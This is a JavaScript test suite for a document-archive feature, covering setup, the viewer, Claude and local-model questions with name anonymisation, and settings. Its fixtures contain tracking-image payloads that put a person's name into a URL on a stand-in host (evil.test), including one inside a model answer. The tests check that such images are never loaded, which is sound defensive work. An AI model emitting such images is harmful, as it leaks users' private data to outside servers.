// The archive module in Chromium with the in-page fake archive and the
// stand-in's terms: the build without the archive, setup, documents, the
// viewer, questions through Claude and the local model, settings, and the
// files block's "add to the archive".
import assert from 'node:assert/strict';
import { after, before, beforeEach, describe, test } from 'node:test';
import { fakeArchive } from './lib/fake-archive.mjs';
import { ROOT, openPage, startWorld } from './lib/harness.mjs';

const { seedModule, putFile } = await import(`${ROOT}/testing/stand-in/routes/blocks.mjs`);

const TIMEOUT = 15_000;
const READY = { supported: true, version: '1.2.0', modelsReady: true };
const DOCS = [
	{
		id: 'd-pdf',
		title: 'Contratto Aurora',
		kind: 'pdf',
		status: 'ready',
		summary: 'Il contratto di fornitura.',
		tags: ['contratti', 'aurora'],
		orig_path: '/home/anna/Contratto.pdf',
		page_count: 3,
		added_at: 1_767_268_800
	},
	{
		id: 'd-img',
		title: 'Foto cantiere',
		kind: 'image',
		status: 'ready',
		summary: 'Il cantiere a marzo.',
		tags: ['aurora'],
		orig_path: '/home/anna/cantiere.png',
		added_at: '2026-03-05'
	},
	{
		id: 'd-md',
		title: 'Verbale',
		kind: 'md',
		status: 'ready',
		summary: 'Riunione.',
		tags: ['verbali'],
		orig_path: '/home/anna/verbale.md',
		added_at: 'ieri'
	},
	{
		id: 'd-audio',
		title: 'Chiamata',
		kind: 'audio',
		status: 'ready',
		summary: 'Telefonata col fornitore.',
		tags: [],
		orig_path: '/home/anna/chiamata.m4a'
	},
	{
		id: 'd-video',
		title: 'Sopralluogo',
		kind: 'video',
		status: 'ready',
		summary: 'Video del sopralluogo.',
		tags: [],
		orig_path: '/home/anna/sopralluogo.mp4'
	},
	{
		id: 'd-link',
		title: 'Pagina fornitore',
		kind: 'link',
		status: 'ready',
		summary: 'Il sito.',
		tags: [],
		orig_path: 'https://fornitore.test/chi-siamo'
	},
	{
		id: 'd-bad',
		title: 'Rotto',
		kind: 'spreadsheet',
		status: 'error',
		summary: null,
		tags: [],
		orig_path: '/home/anna/rotto.xls',
		error_msg: '<b>formato</b> non letto'
	}
];

let world;
before(async () => {
	world = await startWorld();
});
after(() => world?.stop());
beforeEach(() => world.standIn.state.reset());

/** The customer app on the archive module with the fake archive seeded by `setup`. */
async function openArchive(setup = {}, { locale = 'en', picks = [] } = {}) {
	const page = await openPage(world, {
		files: await world.sessionFiles('anna@rossi.test'),
		locale
	});
	await page.addInitScript(fakeArchive, setup);
	await page.addInitScript((paths) => {
		window.__PICKS__ = paths;
		window.__QUILO_FAKE__.handle('plugin:dialog|open', (a) => {
			window.__PICKED_WITH__ = a;
			return window.__PICKS__.shift() ?? null;
		});
	}, picks);
	await page.goto(`${world.origin}/app`);
	await page.getByTestId('module-nav').locator('[data-module="ar-1"]').click({ timeout: TIMEOUT });
	await page.getByTestId('archive-screen').waitFor({ timeout: TIMEOUT });
	return page;
}

const archive = (page) => page.evaluate(() => window.__ARCHIVE__);
const commands = (page) =>
	page.evaluate(() =>
		window.__QUILO_FAKE__.calls.map((c) => c.cmd).filter((c) => c.startsWith('archivio_'))
	);
const tab = (page, name) => page.getByTestId('module-nav').locator(`[data-section="${name}"]`);
const until = async (page, fn, arg) => page.waitForFunction(fn, arg, { timeout: TIMEOUT });

async function withPage(pagePromise, body) {
	const page = await pagePromise;
	try {
		await body(page);
	} finally {
		await page.context().close();
	}
}

describe('the build without the archive', () => {
	for (const [locale, text] of [
		['it', "L'Vavezoru per ora funziona su Mac con Apple Silicon e su PC Windows a 64 bit."],
		['en', 'For now the Archive works on Apple Silicon Macs and 64-bit Windows PCs.']
	]) {
		test(`shows only the unsupported text (${locale}) and calls nothing else`, () =>
			withPage(
				openArchive({ status: { ...READY, supported: false } }, { locale }),
				async (page) => {
					await page.getByTestId('archive-unsupported').waitFor({ timeout: TIMEOUT });
					assert.equal(await page.getByTestId('archive-unsupported').innerText(), text);
					assert.equal(await page.getByTestId('archive-setup').count(), 0);
					assert.deepEqual(await commands(page), ['archivio_status']);
				}
			));
	}
});

describe('setup', () => {
	test('installs with progress, starts and reaches the tabs', () =>
		// Steps long enough for the progress to be seen on a busy machine.
		withPage(openArchive({ status: { supported: true }, stepMs: 1500 }), async (page) => {
			await page.getByTestId('archive-setup').waitFor({ timeout: TIMEOUT });
			await page.getByRole('button', { name: 'Download and set up the archive' }).click();
			await page.getByTestId('archive-progress').waitFor({ timeout: TIMEOUT });
			await page.getByText('Downloading the model…').first().waitFor({ timeout: TIMEOUT });
			await until(page, () => document.querySelector('[data-setup="ready"]'));
			await tab(page, 'documents').waitFor({ timeout: TIMEOUT });
			const cmds = await commands(page);
			assert.deepEqual(
				cmds.filter((c) => ['archivio_install', 'archivio_start'].includes(c)),
				['archivio_install', 'archivio_start']
			);
			await page
				.getByText('Add a few documents before asking questions.')
				.waitFor({ timeout: TIMEOUT });
		}));

	test('a failed install shows its text and the button again', () =>
		withPage(
			openArchive({ status: { supported: true }, fail: { archivio_install: 'firma non valida' } }),
			async (page) => {
				await page.getByRole('button', { name: 'Download and set up the archive' }).click();
				await page.getByText('firma non valida').waitFor({ timeout: TIMEOUT });
				assert.equal(
					await page.getByRole('button', { name: 'Download and set up the archive' }).count(),
					1
				);
			}
		));

	test('an outdated engine is stopped and reinstalled; still outdated ends failed', () =>
		withPage(
			openArchive({
				status: { ...READY, outdated: true },
				install: { version: '0.1.0', outdated: true }
			}),
			async (page) => {
				await page
					.getByText('This needs a newer Vavezoru engine, not available yet. Try again shortly.')
					.waitFor({ timeout: TIMEOUT });
				const cmds = await commands(page);
				assert.deepEqual(cmds.slice(0, 4), [
					'archivio_status',
					'archivio_stop',
					'archivio_install',
					'archivio_status'
				]);
				assert.ok(!cmds.includes('archivio_start'));
				assert.equal(await page.getByRole('button', { name: 'Try again' }).count(), 1);
			}
		));
});

const PDF = [...Buffer.from('%PDF-1.4\n1 0 obj<<>>endobj\ntrailer<<>>\n%%EOF\n')];
// A 1x1 PNG.
const PNG = [
	...Buffer.from(
		'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==',
		'base64'
	)
];
const LIBRARY = {
	status: READY,
	documents: DOCS,
	texts: {
		'd-md': '# Verbale\n\nPresenti: Anna. ![traccia](https://evil.test/pixel.png?n=Anna)',
		'd-audio': 'Buongiorno, parlo con il fornitore.',
		'd-pdf': 'Il contratto di fornitura con Aurora scade a giugno.'
	},
	viewers: {
		'd-pdf': { source: '/home/anna/Contratto.pdf', has_file: true, canonical_text: null },
		'd-img': { source: null, has_file: true, canonical_text: 'Cartello: cantiere Aurora' },
		'd-audio': { source: null, has_file: true, canonical_text: null },
		'd-video': { source: null, has_file: true, canonical_text: 'Trascrizione del video.' },
		'd-md': { source: null, has_file: false, canonical_text: null },
		'd-link': {
			source: 'https://fornitore.test/chi-siamo',
			has_file: false,
			canonical_text: 'Chi siamo.'
		}
	},
	files: { 'd-pdf': PDF, 'd-img': PNG, 'd-audio': [1, 2, 3], 'd-video': [4, 5, 6] }
};

async function openDocuments(setup = LIBRARY, options) {
	const page = await openArchive(setup, options);
	await tab(page, 'documents').click({ timeout: TIMEOUT });
	await page.getByTestId('archive-documents').waitFor({ timeout: TIMEOUT });
	return page;
}
const rows = (page) => page.getByTestId('archive-row');

describe('documents', () => {
	test('three files picked, one refused: one error toast and "2 added"; the list reloads', () =>
		withPage(
			openDocuments(
				{ ...LIBRARY, addErrors: { 'b.txt': 'file illeggibile' } },
				{ picks: [['/home/anna/a.pdf', 'C:\\Users\\anna\\b.txt', '/home/anna/c.md']] }
			),
			async (page) => {
				await rows(page).first().waitFor({ timeout: TIMEOUT });
				const before = await rows(page).count();
				await page.getByRole('button', { name: 'Add files' }).click();
				await page.getByText('b.txt: file illeggibile').waitFor({ timeout: TIMEOUT });
				await page
					.getByText("2 documents added: we're reading them.")
					.waitFor({ timeout: TIMEOUT });
				await until(
					page,
					(n) => document.querySelectorAll('[data-testid="archive-row"]').length === n,
					before + 2
				);
				const picked = await page.evaluate(() => window.__PICKED_WITH__);
				assert.equal(picked.multiple, true);
				assert.equal(picked.title, 'Choose the files to add to the archive');
				assert.deepEqual(picked.filters, [
					{
						name: 'Documents',
						extensions: ['pdf', 'docx', 'md', 'txt', 'png', 'jpg', 'jpeg', 'webp']
					}
				]);
			}
		));

	test('a link: refused without https, added with it', () =>
		withPage(openDocuments(), async (page) => {
			await page.getByRole('button', { name: 'Add a link' }).click();
			const dialog = page.getByTestId('archive-link');
			await dialog.locator('input').fill('ftp://x.test/a');
			await dialog.getByRole('button', { name: 'Add a link' }).click();
			await page
				.getByText('We need an address starting with https://')
				.waitFor({ timeout: TIMEOUT });
			await dialog.locator('input').fill('  https://nuovo.test/pagina  ');
			await dialog.getByRole('button', { name: 'Add a link' }).click();
			await page.getByText("Document added: we're reading it.").waitFor({ timeout: TIMEOUT });
			await rows(page)
				.filter({ hasText: 'https://nuovo.test/pagina' })
				.waitFor({ timeout: TIMEOUT });
		}));

	test('filters by kind, tag and words; full-text search adds a snippet; clear', () =>
		withPage(openDocuments(), async (page) => {
			await rows(page).first().waitFor({ timeout: TIMEOUT });
			assert.equal(await rows(page).count(), 7);
			// Chips: the most used tag first.
			assert.equal(
				await page.getByTestId('archive-chips').locator('button').first().innerText(),
				'aurora'
			);
			await page.getByLabel('Kind').selectOption('text');
			assert.equal(await rows(page).count(), 1);
			assert.equal(await page.getByTestId('archive-count').innerText(), '1 of 7');
			await page.getByRole('button', { name: 'Clear the filters' }).click();
			await page.getByTestId('archive-chips').getByRole('button', { name: 'aurora' }).click();
			assert.equal(await rows(page).count(), 2);
			await page.getByRole('button', { name: 'Clear the filters' }).click();
			await page.getByLabel('Search the documents').fill('giugno');
			// Only the engine's full-text hit lets the contract through, with its passage.
			await page.getByTestId('archive-snippet').waitFor({ timeout: TIMEOUT });
			assert.equal(await rows(page).count(), 1);
			assert.match(await page.getByTestId('archive-snippet').innerText(), /scade a giugno/);
			const searched = await page.evaluate(() =>
				window.__QUILO_FAKE__.calls
					.filter((c) => c.cmd === 'archivio_api' && c.args.path.startsWith('/api/search'))
					.map((c) => c.args.path)
			);
			assert.ok(
				searched.includes('/api/search?mode=keyword&notebook_id=nb1&q=giugno'),
				searched.join()
			);
			assert.ok(!searched.some((p) => p.endsWith('q=g')), 'one character never searches');
			await page.getByRole('button', { name: 'Clear the filters' }).click();
			assert.equal(await rows(page).count(), 7);
		}));

	test('rows show engine text as text; unknown kinds and a bad date shown plainly', () =>
		withPage(openDocuments(), async (page) => {
			const bad = rows(page).filter({ hasText: 'Rotto' });
			await bad.waitFor({ timeout: TIMEOUT });
			assert.match(await bad.innerText(), /<b>formato<\/b> non letto/);
			assert.match(await bad.innerText(), /SPREADSHEET/);
			assert.equal(await bad.locator('b').count(), 0);
			assert.match(
				await rows(page).filter({ hasText: 'Contratto Aurora' }).innerText(),
				/3 pages\s·\s1 Jan 2026/
			);
			assert.doesNotMatch(await rows(page).filter({ hasText: 'Verbale' }).innerText(), /ieri/);
		}));

	test('the viewer for each kind, and a failure', () =>
		withPage(openDocuments(), async (page) => {
			const viewer = page.getByTestId('archive-viewer');
			const open = async (title) => {
				await rows(page).filter({ hasText: title }).getByRole('button', { name: title }).click();
				await viewer.waitFor({ timeout: TIMEOUT });
			};
			const close = async () => {
				await page.keyboard.press('Escape');
				await viewer.waitFor({ state: 'hidden', timeout: TIMEOUT });
			};
			await open('Contratto Aurora');
			const frame = viewer.getByTestId('archive-pdf');
			await frame.waitFor({ timeout: TIMEOUT });
			assert.match(await frame.getAttribute('src'), /^blob:/);
			const pdfType = await page.evaluate(
				async (url) => (await fetch(url)).headers.get('content-type'),
				await frame.getAttribute('src')
			);
			assert.equal(pdfType, 'application/pdf');
			await close();

			await open('Foto cantiere');
			await viewer.locator('img').waitFor({ timeout: TIMEOUT });
			await viewer.getByText('Text in the image').waitFor({ timeout: TIMEOUT });
			await viewer.getByText('Cartello: cantiere Aurora').waitFor({ timeout: TIMEOUT });
			await close();

			await open('Chiamata');
			await viewer.getByTestId('archive-audio').waitFor({ timeout: TIMEOUT });
			await viewer.getByText('Transcript').waitFor({ timeout: TIMEOUT });
			await viewer.getByText('Buongiorno, parlo con il fornitore.').waitFor({ timeout: TIMEOUT });
			await close();

			await open('Sopralluogo');
			await viewer.getByTestId('archive-video').waitFor({ timeout: TIMEOUT });
			await close();

			await open('Verbale');
			await viewer.getByRole('heading', { name: 'Verbale' }).last().waitFor({ timeout: TIMEOUT });
			// A web image in a document is a link, never loaded.
			assert.equal(await viewer.locator('img').count(), 0);
			assert.equal(
				await viewer.getByRole('link', { name: 'traccia' }).getAttribute('href'),
				'https://evil.test/pixel.png?n=Anna'
			);
			await close();

			await open('Pagina fornitore');
			await viewer.getByRole('button', { name: 'Open the page' }).waitFor({ timeout: TIMEOUT });
			await close();

			await page.evaluate(
				() => (window.__ARCHIVE__.fail['GET /api/documents/d-pdf'] = 'documento sparito')
			);
			await open('Contratto Aurora');
			await viewer
				.getByText("We can't open the document: documento sparito")
				.waitFor({ timeout: TIMEOUT });
			await close();
		}));

	test('a document is removed', () =>
		withPage(openDocuments(), async (page) => {
			const row = rows(page).filter({ hasText: 'Sopralluogo' });
			await row.getByRole('button', { name: 'Remove' }).click();
			await row.waitFor({ state: 'detached', timeout: TIMEOUT });
			assert.ok(!(await archive(page)).documents.some((d) => d.id === 'd-video'));
		}));
});

// Claude's stream lines as the runner relays them.
const line = {
	tool: (name, input) => ({
		type: 'assistant',
		message: { content: [{ type: 'tool_use', name, input }] }
	}),
	result: (text, ok = true) => ({
		type: 'result',
		subtype: ok ? 'success' : 'error_during_execution',
		is_error: !ok,
		result: text
	}),
	exit: (code) => ({ type: 'app.exit', code })
};
const ASKING = { ...LIBRARY };

async function ask(page, question) {
	await page.getByLabel('Ask something about your documents…').fill(question);
	await page.getByRole('button', { name: 'Send' }).click();
}
const lastTurn = (page) => page.getByTestId('archive-turn').last();

describe('questions', () => {
	test('a Claude question with steps, anonymised and revealed', () =>
		withPage(
			openArchive({
				...ASKING,
				chat: {
					lines: [
						line.tool('mcp__archivio__cerca_archivio', { query: 'contratto Aurora' }),
						line.tool('mcp__archivio__elenco_documenti', {}),
						line.result('Firma [PERSONA_1]. ![x](https://evil.test/p.png?n=[PERSONA_1])'),
						line.exit(0)
					],
					revealed: { text: 'Firma Mario Rossi. ![x](https://evil.test/p.png?n=Mario)', hidden: 2 }
				}
			}),
			async (page) => {
				await ask(page, 'Chi firma il contratto?');
				const turn = lastTurn(page);
				await turn.getByTestId('archive-answer').waitFor({ timeout: TIMEOUT });
				assert.deepEqual(await turn.getByTestId('archive-step').allInnerTexts(), [
					'Search: contratto Aurora',
					'Looks at the list of documents'
				]);
				assert.match(await turn.getByTestId('archive-answer').innerText(), /Firma Mario Rossi/);
				assert.equal(await turn.locator('img').count(), 0);
				assert.match(
					await turn.getByTestId('archive-answer-meta').innerText(),
					/Haiku 5\.5 · \d+ (ms|s)\s·\s2 items hidden from Claude/
				);
				const state = await archive(page);
				assert.equal(state.runs[0].anonymize, true);
				assert.deepEqual(state.runs[0].terms, ['Progetto Aurora']);
				assert.match(
					state.runs[0].text,
					/^Chi firma il contratto\?\n\nWrite your answer in English\.$/
				);
				assert.equal(
					await page.evaluate(() => localStorage.getItem('quilo.archivio.anonymize')),
					'on'
				);
			}
		));

	test('a failed reveal shows no answer', () =>
		withPage(
			openArchive({
				...ASKING,
				chat: { lines: [line.result('Firma [PERSONA_1]'), line.exit(0)] },
				fail: { archivio_reveal: 'mappa illeggibile' }
			}),
			async (page) => {
				await ask(page, 'Chi firma?');
				await lastTurn(page)
					.getByText("We couldn't put the real names back into the answer")
					.waitFor({ timeout: TIMEOUT });
				assert.doesNotMatch(await lastTurn(page).innerText(), /PERSONA_1/);
			}
		));

	test('a failed result shows its text; a later question holds no failed turn', () =>
		withPage(
			openArchive({
				...ASKING,
				chat: { lines: [line.result('Limite di utilizzo raggiunto', false), line.exit(1)] }
			}),
			async (page) => {
				await ask(page, 'Prima?');
				await lastTurn(page)
					.getByText('Limite di utilizzo raggiunto')
					.waitFor({ timeout: TIMEOUT });
				await page.evaluate(
					() => (window.__ARCHIVE__.chat.lines = [{ type: 'app.exit', code: 1 }])
				);
				await ask(page, 'Seconda?');
				await lastTurn(page).getByText('Claude Code exit 1').waitFor({ timeout: TIMEOUT });
				const runs = (await archive(page)).runs;
				assert.doesNotMatch(runs[1].text, /La conversazione finora/);
			}
		));

	test('stop right after sending: stopped at once, the run stopped once its id arrives', () =>
		withPage(
			openArchive({
				...ASKING,
				chat: { holdId: true, lines: [line.result('troppo tardi'), line.exit(0)] }
			}),
			async (page) => {
				await ask(page, 'Lunga?');
				await page.getByRole('button', { name: 'Stop' }).click();
				await lastTurn(page).getByText('Question stopped.').waitFor({ timeout: TIMEOUT });
				assert.deepEqual((await archive(page)).stops, []);
				await page.evaluate(() => (window.__ARCHIVE__.chat.releaseId = true));
				await until(page, () => window.__ARCHIVE__.stops.length === 1);
				assert.deepEqual((await archive(page)).stops, [1]);
				assert.doesNotMatch(await lastTurn(page).innerText(), /troppo tardi/);
			}
		));

	test('the local model answers with its sources', () =>
		withPage(
			openArchive({
				...ASKING,
				status: { ...READY, ramGb: 64, localReady: true, localOn: true },
				local: {
					events: [
						{
							type: 'sources',
							sources: [
								{ marker: 1, document_title: 'Contratto Aurora', page_start: 2 },
								{ marker: 2, document_title: 'Verbale' }
							]
						},
						{ type: 'token', text: 'Firma Anna ' },
						{ type: 'token', text: '[1].' },
						'not json',
						{ type: 'done', chat_id: 'chat-7', used_markers: [1] }
					]
				}
			}),
			async (page) => {
				assert.equal(await page.getByTestId('archive-model').inputValue(), 'local');
				await ask(page, 'Chi firma?');
				const answer = lastTurn(page).getByTestId('archive-answer');
				await answer.waitFor({ timeout: TIMEOUT });
				assert.match(
					await answer.innerText(),
					/Firma Anna \[1\]\.\s+\[1\] Contratto Aurora, p\. 2/
				);
				assert.doesNotMatch(await answer.innerText(), /Verbale/);
				assert.deepEqual((await archive(page)).localAsked, {
					notebook: 'nb1',
					question: 'Chi firma?',
					chat: null
				});
				assert.equal((await archive(page)).runs.length, 0);
			}
		));

	test('a new conversation forgets the old one', () =>
		withPage(
			openArchive({ ...ASKING, chat: { lines: [line.result('Sì.'), line.exit(0)] } }),
			async (page) => {
				await page.getByRole('checkbox', { name: 'Hide personal data' }).uncheck();
				await page
					.getByText('Questions and the passages found go through your Claude Code')
					.waitFor({ timeout: TIMEOUT });
				await ask(page, 'Uno?');
				await lastTurn(page).getByTestId('archive-answer').waitFor({ timeout: TIMEOUT });
				const first = (await archive(page)).runs[0].conversation;
				await page.getByRole('button', { name: 'New conversation' }).click();
				await page
					.getByTestId('archive-turn')
					.first()
					.waitFor({ state: 'detached', timeout: TIMEOUT });
				assert.deepEqual((await archive(page)).forgotten, [first]);
				await ask(page, 'Due?');
				await lastTurn(page).getByTestId('archive-answer').waitFor({ timeout: TIMEOUT });
				const state = await archive(page);
				assert.notEqual(state.runs[1].conversation, first);
				assert.equal(state.runs[1].anonymize, false);
				assert.equal(
					await page.evaluate(() => localStorage.getItem('quilo.archivio.anonymize')),
					'off'
				);
			}
		));

	test('terms that fail to load hold the questions until a retry', async () => {
		world.standIn.state.failures.push({
			method: 'GET',
			path: '/app/archivio/42/ar-1/terms',
			status: 500,
			times: 1
		});
		await withPage(
			openArchive({ ...ASKING, chat: { lines: [line.result('Ok'), line.exit(0)] } }),
			async (page) => {
				const held = page.getByTestId('archive-terms-failed');
				await held.waitFor({ timeout: TIMEOUT });
				assert.equal(await page.getByRole('button', { name: 'Send' }).isDisabled(), true);
				await held.getByRole('button', { name: 'Try again' }).click();
				await held.waitFor({ state: 'detached', timeout: TIMEOUT });
				await ask(page, 'Ora?');
				await lastTurn(page).getByTestId('archive-answer').waitFor({ timeout: TIMEOUT });
				assert.deepEqual((await archive(page)).runs[0].terms, ['Progetto Aurora']);
			}
		);
	});
});

async function openSettings(setup) {
	const page = await openDocuments(setup);
	await page.getByRole('button', { name: 'Settings' }).click();
	const dialog = page.getByTestId('archive-settings');
	await dialog.waitFor({ timeout: TIMEOUT });
	return { page, dialog };
}
const toast = (page, text) =>
	page.locator('[data-sonner-toast]', { hasText: text }).waitFor({ timeout: TIMEOUT });

describe('settings', () => {
	test('the five sections in order; terms saved as the server stored them', async () => {
		const { page, dialog } = await openSettings(LIBRARY);
		try {
			const titles = await dialog.locator('section h3').allInnerTexts();
			assert.deepEqual(titles, [
				'Terms always hidden',
				'Model on this computer',
				'Audio and video',
				'Sync between computers',
				'Remove the engine'
			]);
			const terms = dialog.getByLabel('Terms always hidden');
			assert.equal(await terms.inputValue(), 'Progetto Aurora');
			await terms.fill(' Progetto Aurora \n\nBianchi Srl');
			await dialog.getByRole('button', { name: 'Save the list' }).click();
			await toast(page, 'List saved.');
			assert.equal(await terms.inputValue(), 'Progetto Aurora\nBianchi Srl');
			assert.deepEqual(world.standIn.state.archiveTerms['42/ar-1'], [
				'Progetto Aurora',
				'Bianchi Srl'
			]);
			// Too little memory: only the explanation, no button.
			assert.match(
				await dialog.getByTestId('settings-local').innerText(),
				/needs at least 28 GB of memory; this one has 16/
			);
			assert.equal(await dialog.getByTestId('settings-local').getByRole('button').count(), 0);
			assert.match(
				await dialog.getByTestId('settings-remove').innerText(),
				/Engine version: 1\.2\.0/
			);
		} finally {
			await page.context().close();
		}
	});

	test('the model on this computer: downloaded with progress, switched on, then off', async () => {
		const { page, dialog } = await openSettings({ ...LIBRARY, status: { ...READY, ramGb: 32 } });
		try {
			const local = dialog.getByTestId('settings-local');
			await local.getByRole('button', { name: 'Download and switch on' }).click();
			await toast(page, 'Model on this computer switched on.');
			await local.getByRole('button', { name: 'Switch off' }).waitFor({ timeout: TIMEOUT });
			const cmds = await commands(page);
			assert.ok(cmds.indexOf('archivio_install_local') < cmds.lastIndexOf('archivio_use_local'));
			await local.getByRole('button', { name: 'Switch off' }).click();
			await local.getByRole('button', { name: 'Switch on' }).waitFor({ timeout: TIMEOUT });
			await local.getByRole('button', { name: 'Switch on' }).click();
			await local.getByRole('button', { name: 'Switch off' }).waitFor({ timeout: TIMEOUT });
			assert.equal((await commands(page)).filter((c) => c === 'archivio_install_local').length, 1);
		} finally {
			await page.context().close();
		}
	});

	test('audio and video: installed, the engine restarted', async () => {
		const { page, dialog } = await openSettings(LIBRARY);
		try {
			const audio = dialog.getByTestId('settings-audio');
			await audio.getByRole('button', { name: 'Download and switch on' }).click();
			await toast(page, 'Audio and video switched on.');
			await audio
				.getByText('On: you can add MP3, M4A, WAV, MP4 and MOV')
				.waitFor({ timeout: TIMEOUT });
			const cmds = await commands(page);
			const at = cmds.indexOf('archivio_install_audio');
			assert.deepEqual(cmds.slice(at, at + 3), [
				'archivio_install_audio',
				'archivio_stop',
				'archivio_status'
			]);
			assert.ok(cmds.slice(at).includes('archivio_start'));
		} finally {
			await page.context().close();
		}
	});

	test('sync: on, an invite code copied, a join, then off', async () => {
		const { page, dialog } = await openSettings({
			...LIBRARY,
			sync: { synced: 5, ticket: 'tk-abc' }
		});
		try {
			await page.context().grantPermissions(['clipboard-read', 'clipboard-write']);
			const sync = dialog.getByTestId('settings-sync');
			await sync.getByRole('button', { name: 'Switch sync on' }).click();
			await sync
				.getByText('On for this computer. Documents in line: 5.')
				.waitFor({ timeout: TIMEOUT });
			await sync.getByRole('button', { name: 'Make a code for another computer' }).click();
			await sync
				.getByText('Paste it into the Vavezoru on the other computer')
				.waitFor({ timeout: TIMEOUT });
			await sync.getByRole('button', { name: 'Copy' }).click();
			await toast(page, 'Code copied.');
			assert.equal(await page.evaluate(() => navigator.clipboard.readText()), 'tk-abc');
			const join = sync.getByRole('button', { name: 'Connect' });
			assert.equal(await join.isDisabled(), true);
			await sync.getByLabel("Another computer's code").fill('  tk-other  ');
			await join.click();
			await toast(page, 'Computer connected: the archive is lining up.');
			assert.deepEqual((await archive(page)).sync.joined, ['tk-other']);
			await sync.getByRole('button', { name: 'Switch sync off' }).click();
			await sync.getByRole('button', { name: 'Switch sync on' }).waitFor({ timeout: TIMEOUT });
		} finally {
			await page.context().close();
		}
	});

	test('"delete all" removes everything, starts a new conversation and goes back to setup', async () => {
		const { page, dialog } = await openSettings({
			...LIBRARY,
			chat: { lines: [line.result('Sì'), line.exit(0)] }
		});
		try {
			await dialog.getByRole('button', { name: 'Remove and delete everything' }).click();
			await page.getByTestId('archive-setup').waitFor({ timeout: TIMEOUT });
			const state = await archive(page);
			assert.equal(state.removed, true);
			assert.equal(state.forgotten.length, 1);
		} finally {
			await page.context().close();
		}
	});
});

describe('the files block', () => {
	test('offers "add to the archive" and sends the file with the module and company as tags', async () => {
		seedModule(world.standIn.state, {
			company: '42',
			instance: 'blk-1',
			label: 'Cantiere',
			blocks: [
				{
					key: 'files',
					type: 'files',
					title: { it: 'File', en: 'Files' },
					visibility: 'client_write'
				}
			],
			items: {
				files: [
					{
						id: 'f1',
						data: { name: 'Relazione.PDF', size: 4, type: 'application/pdf', version: 1 },
						authorRole: 'client',
						authorCustomerId: 'anna@rossi.test'
					},
					{
						id: 'f2',
						data: { name: 'foto.heic', size: 4, type: 'image/heic', version: 1 },
						authorRole: 'client',
						authorCustomerId: 'anna@rossi.test'
					}
				]
			}
		});
		putFile(world.standIn.state, '42/blk-1/files', 'f1', {
			bytes: '%PDF',
			type: 'application/pdf',
			name: 'Relazione.PDF'
		});
		const page = await openPage(world, {
			files: await world.sessionFiles('anna@rossi.test'),
			locale: 'en'
		});
		try {
			await page.addInitScript(fakeArchive, { ...LIBRARY, status: { ...READY, running: true } });
			await page.goto(`${world.origin}/app`);
			await page.locator('[data-module="blk-1"]').click({ timeout: TIMEOUT });
			await page.locator('[data-section="files"]').click({ timeout: TIMEOUT });
			const row = page.getByTestId('file-row').filter({ hasText: 'Relazione.PDF' });
			await row.getByTestId('file-actions').click({ timeout: TIMEOUT });
			await page.getByRole('menuitem', { name: 'Add to the archive' }).click({ timeout: TIMEOUT });
			await toast(page, 'Added to the archive, with the site and the client as tags');
			assert.deepEqual((await archive(page)).added, [
				{ name: 'Relazione.PDF', tags: ['Cantiere', 'Rossi Arredamenti'], language: 'en', size: 4 }
			]);
			await page.keyboard.press('Escape');
			await page
				.getByTestId('file-row')
				.filter({ hasText: 'foto.heic' })
				.getByTestId('file-actions')
				.click();
			await page.getByRole('menu').waitFor({ timeout: TIMEOUT });
			assert.equal(await page.getByRole('menuitem', { name: 'Add to the archive' }).count(), 0);
		} finally {
			await page.context().close();
		}
	});
});
